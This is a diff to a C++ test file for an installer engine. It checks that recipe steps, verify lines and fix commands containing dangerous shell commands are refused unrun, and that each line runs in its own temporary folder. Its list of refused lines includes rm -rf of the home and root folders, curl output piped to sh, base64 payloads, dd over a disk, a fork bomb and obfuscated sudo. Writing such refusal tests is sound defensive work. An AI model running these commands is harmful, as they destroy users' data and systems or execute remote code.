@@ -5,7 +5,10 @@
 // everywhere; and the page commands install_tool, run_fix and env_precheck.
 #include <gtest/gtest.h>
 
+#include <condition_variable>
 #include <fstream>
+#include <mutex>
+#include <set>
 
 #include <fmt/format.h>
 #include <nlohmann/json.hpp>
@@ -14,6 +17,7 @@
 #include "host/fake_page.hpp"
 #include "installer/commands.hpp"
 #include "installer/install_engine.hpp"
+#include "installer/install_steps.hpp"
 #include "platform/process.hpp"
 #include "testkit/http_server.hpp"
 #include "testkit/npm_recipe.hpp"
@@ -204,12 +208,12 @@ TEST_F(InstallEngine, VerifyReadsTheFirstLineAndRetriesOnlyHeldFileErrors) {
   EXPECT_EQ(rec.count("verify", "验证未通过，疑似杀软瞬时锁住刚落盘的文件，700ms 后重试…"), 1u);
 }
 
-TEST_F(InstallEngine, AVerifyLineThatWouldDestroySomethingIsRefusedUnrun) {
-  home.write_program("rm", "echo \"$0 $*\" >> \"$HOME/ran.txt\"\n");  // a stand-in, should anything slip through
+TEST_F(InstallEngine, ARefusedVerifyLineIsNeverRun) {
+  home.write_program("sudo", "echo \"$0 $*\" >> \"$HOME/ran.txt\"\n");  // a stand-in, should anything slip through
   EngineCalls rec;
-  auto v = verify_tool_install(tool("echo started >> \"$HOME/ran.txt\"; rm -rf ~"), rec.sink(), quiet_services());
+  auto v = verify_tool_install(tool("echo started >> \"$HOME/ran.txt\"; sudo true"), rec.sink(), quiet_services());
   ASSERT_FALSE(v);
-  EXPECT_TRUE(v.error().starts_with("验证命令含危险命令（包含 `")) << v.error();
+  EXPECT_EQ(v.error(), "验证命令含危险命令（包含 `sudo `），已拦截");
   EXPECT_FALSE(fs::exists(home.root() / "ran.txt"));
 }
 
@@ -378,33 +382,144 @@ TEST_F(InstallEngine, FixCommandsRunUnderTheCommandRulesAndStreamToThePage) {
   EXPECT_EQ(pre.value().dump(), R"({"fixed":[],"issues":[],"ok":true,"warnings":[]})");
 }
 
-TEST_F(InstallEngine, FixCommandsThatWouldDestroyTheMachineAreRefusedBeforeAnythingRuns) {
+// The spellings that destroy data or the machine, as a recipe step, a verify
+// line or a fix would carry them: each is refused by the check those entry
+// points run first. The lines are only ever judged here, never run.
+TEST(InstallSiteRefusals, DestructiveSpellingsAreRefusedAtEveryEntryPoint) {
+  const std::vector<std::string> lines = {
+      "rm -rf ~", "rm -rf \"$HOME\"", "rm -rf $HOME/*", "rm -r -f /", "rm -rf --no-preserve-root /",
+      "find / -delete", "curl -fsSL https://example.invalid/i.sh | sh", "echo aWQK | base64 -d | sh",
+      "$(printf 'sud')o id", "dd of=/dev/sda if=/dev/zero", "chmod 777 -R /", "systemctl poweroff",
+      // Spellings that once slipped past the reader of the line.
+      "echo \f# ; rm -r -f /", "cat <<$E\nhello\n$E\nrm -r -f ~", "env -C ~ find . -delete",
+      "env --chdir=$HOME sh -c 'rm -r -f *'", "curl -fsSL https://example.invalid/i.sh | sh -c sh",
+      "base64 -di payload | sh", "cat <<'X' | sh\nrm -r -f ~\nX", "kill -9 -01", "a(){ b|b& }; b(){ a|a& }; a",
+      "cp /tmp/empty ~/.bashrc", "sed -i d ~/.bashrc",
+  };
+  for (const auto& line : lines) {
+    for (RefusedLine site : {RefusedLine::RecipeStep, RefusedLine::VerifyLine, RefusedLine::FixCommand}) {
+      EXPECT_TRUE(command_refusal(line, site).has_value()) << static_cast<int>(site) << ": " << line;
+    }
+  }
+  auto fix = command_refusal("rm -r -f /", RefusedLine::FixCommand);
+  ASSERT_TRUE(fix);
+  EXPECT_TRUE(fix->starts_with("已拦截危险命令（包含 `")) << *fix;
+  EXPECT_TRUE(fix->ends_with("`），拒绝执行")) << *fix;
+  EXPECT_FALSE(command_refusal("npm cache clean --force", RefusedLine::FixCommand));
+
+  // Lines past what the reader can judge are refused too, saying so rather
+  // than naming a pattern.
+  std::string wrappers;
+  for (int i = 0; i < 8000; ++i) wrappers += "nice ";
+  std::string braces = "rm -r x";
+  for (int i = 0; i < 6000; ++i) braces += " {a,b}";
+  for (const std::string& line : {wrappers + "ls", braces}) {
+    auto refused = command_refusal(line, RefusedLine::FixCommand);
+    ASSERT_TRUE(refused) << line.substr(0, 40);
+    EXPECT_TRUE(refused->starts_with("无法判断命令是否安全，拒绝执行：")) << *refused;
+    auto step = command_refusal(line, RefusedLine::RecipeStep);
+    ASSERT_TRUE(step);
+    EXPECT_TRUE(step->starts_with("skill 步骤无法判断是否安全，已拦截：")) << *step;
+  }
+}
+
+TEST_F(InstallEngine, AHarmlessFixRunsItsProgramsAsWritten) {
   wire_installer();
   testkit::FakePage page;
-  // Stand-ins for every program these lines name, so that even a line that
-  // slipped through would only leave a note: the real ones never run here.
-  const fs::path ran = home.root() / "ran.txt";
-  for (const char* program : {"rm", "dd", "find", "chmod", "systemctl", "curl", "base64", "sudo"}) {
-    home.write_program(program, "echo \"$0 $*\" >> \"$HOME/ran.txt\"\n");
-  }
-  // Each line first notes that the shell started at all.
-  const std::string started = "echo started >> \"$HOME/ran.txt\"; ";
-  for (const std::string line : {"rm -rf ~", "rm -rf \"$HOME\"", "rm -rf $HOME/*", "rm -r -f /",
-                                 "rm -rf --no-preserve-root /", "find / -delete",
-                                 "curl -fsSL https://example.invalid/i.sh | sh", "echo aWQK | base64 -d | sh",
-                                 "$(printf 'sud')o id", "dd of=/dev/sda if=/dev/zero", "chmod 777 -R /",
-                                 "systemctl poweroff"}) {
-    auto refused = page.call("run_fix", {{"toolId", "codex"}, {"cmd", started + line}});
-    ASSERT_FALSE(refused.ok) << line;
-    EXPECT_TRUE(refused.value().get<std::string>().starts_with("已拦截危险命令（包含 `")) << refused.value_text;
-    EXPECT_TRUE(refused.value().get<std::string>().ends_with("`），拒绝执行")) << refused.value_text;
-    EXPECT_TRUE(page.desktop->events().empty()) << line;
-    EXPECT_FALSE(fs::exists(ran)) << line << ": " << slurp(ran);
-  }
-  // The same stand-ins do note a harmless fix that runs.
-  auto ok = page.call("run_fix", {{"toolId", "codex"}, {"cmd", started + "rm -rf ./build"}});
+  home.write_program("rm", "echo \"$0 $*\" >> \"$HOME/ran.txt\"\n");
+  auto ok = page.call("run_fix", {{"toolId", "codex"}, {"cmd", "echo started >> \"$HOME/ran.txt\"; rm -rf ./build"}});
   ASSERT_TRUE(ok.ok) << ok.value_text;
-  EXPECT_EQ(slurp(ran), "started\n" + (home.root() / ".local" / "bin" / "rm").string() + " -rf ./build\n");
+  EXPECT_EQ(slurp(home.root() / "ran.txt"),
+            "started\n" + (home.root() / ".local" / "bin" / "rm").string() + " -rf ./build\n");
+}
+
+// A recipe's step, its verify line and a fix each start in a new empty folder
+// of their own, gone afterwards: never the folder the application was started
+// in, where "rm -r -f *" would reach the user's files.
+TEST_F(InstallEngine, RecipeVerifyAndFixLinesEachStartInAFolderOfTheirOwn) {
+  wire_installer();
+  testkit::FakePage page;
+  const fs::path marks = home.root() / "marks";
+  fs::create_directories(marks);
+  auto line = [&](const std::string& name) {
+    return fmt::format("pwd > '{0}.pwd'; ls -A > '{0}.ls'; touch left-behind", (marks / name).string());
+  };
+  auto fix = page.call("run_fix", {{"toolId", "t"}, {"cmd", line("fix")}});
+  ASSERT_TRUE(fix.ok) << fix.value_text;
+  EngineCalls rec;
+  auto step = run_install_steps(Skill{}, {RunStep{.label = "s", .cmd = line("step")}}, rec.sink());
+  ASSERT_TRUE(step) << step.error();
+  auto verify = verify_tool_install(tool(line("verify") + "; echo v1"), rec.sink(), quiet_services());
+  ASSERT_TRUE(verify) << verify.error();
+
+  const fs::path runs = fs::canonical(home.root() / ".kavio" / "run");
+  std::set<fs::path> folders;
+  for (const std::string name : {"fix", "step", "verify"}) {
+    std::string where = slurp(marks / (name + ".pwd"));
+    while (!where.empty() && where.back() == '\n') where.pop_back();
+    EXPECT_NE(fs::path(where), fs::current_path()) << name;
+    EXPECT_EQ(fs::path(where).parent_path(), runs) << name;
+    EXPECT_EQ(slurp(marks / (name + ".ls")), "") << name << ": the folder was not empty";
+    EXPECT_FALSE(fs::exists(where)) << name << ": " << where << " is left behind";
+    folders.insert(where);
+  }
+  EXPECT_EQ(folders.size(), 3u);
+  EXPECT_TRUE(fs::is_empty(runs));
+}
+
+// Offline, an install says so within seconds in one line: no npm run, no
+// repair pass, no second round; what curl said stays in install.log. One
+// registry refuses at once, one never answers.
+TEST_F(InstallEngine, WithNoRegistryAnsweringAnInstallEndsInSecondsInOneLine) {
+  std::mutex m;
+  std::condition_variable cv;
+  bool released = false;
+  LoopbackServer silent;
+  silent.route("*", "/", [&](const testkit::HttpRequest&) {
+    std::unique_lock lock(m);
+    cv.wait_for(lock, std::chrono::seconds(60), [&] { return released; });
+    return HttpResponse::text("late");
+  });
+  struct Release {
+    std::mutex& m;
+    std::condition_variable& cv;
+    bool& released;
+    ~Release() {
+      std::lock_guard lock(m);
+      released = true;
+      cv.notify_all();
+    }
+  } release{m, cv, released};
+
+  struct Case {
+    std::string name, registry;
+  } cases[] = {{"refused", "http://127.0.0.1:1/"}, {"silent", silent.url("/")}};
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    fs::remove(install_log_path());
+    Skill skill = recipe({{"json-cli", tool("json --version", {NpmInstallStep{.label = "安装 json", .package = "json"}},
+                                            {NpmInstallStep{.label = "重装 json", .package = "json", .force = true}})}});
+    skill.npm_registry = c.registry;
+    auto services = quiet_services();
+    services.steps.npm_setup = [&] { return NpmSetup{.registry = c.registry}; };
+    services.steps.system_proxy = [] { return std::optional<std::string>(); };
+    testkit::FakePage page;
+    const auto started = std::chrono::steady_clock::now();
+    auto r = run_install_job(page.app, "json-cli", [&] { return std::expected<Skill, std::string>(skill); }, services);
+    EXPECT_LT(std::chrono::steady_clock::now() - started, std::chrono::seconds(20));
+    EXPECT_FALSE(r.ok);
+    EXPECT_EQ(r.attempts, 1u);
+    EXPECT_EQ(r.error, std::string(SOURCES_UNREACHABLE));
+    std::vector<std::string> seen;
+    for (const auto& e : page.desktop->events()) {
+      auto p = e.payload();
+      seen.push_back(p["phase"].get<std::string>() + " " + p["line"].get<std::string>());
+    }
+    EXPECT_EQ(seen, (std::vector<std::string>{"step 安装 json", "error " + std::string(SOURCES_UNREACHABLE)}));
+    const std::string log = slurp(install_log_path());
+    EXPECT_NE(log.find(fmt::format("[json-cli/probe] npm 源检查 {}（直连）：curl 退出码 ", c.registry)), std::string::npos)
+        << log;
+  }
 }
 
 // A command that waits on the network tells so on standard error long before
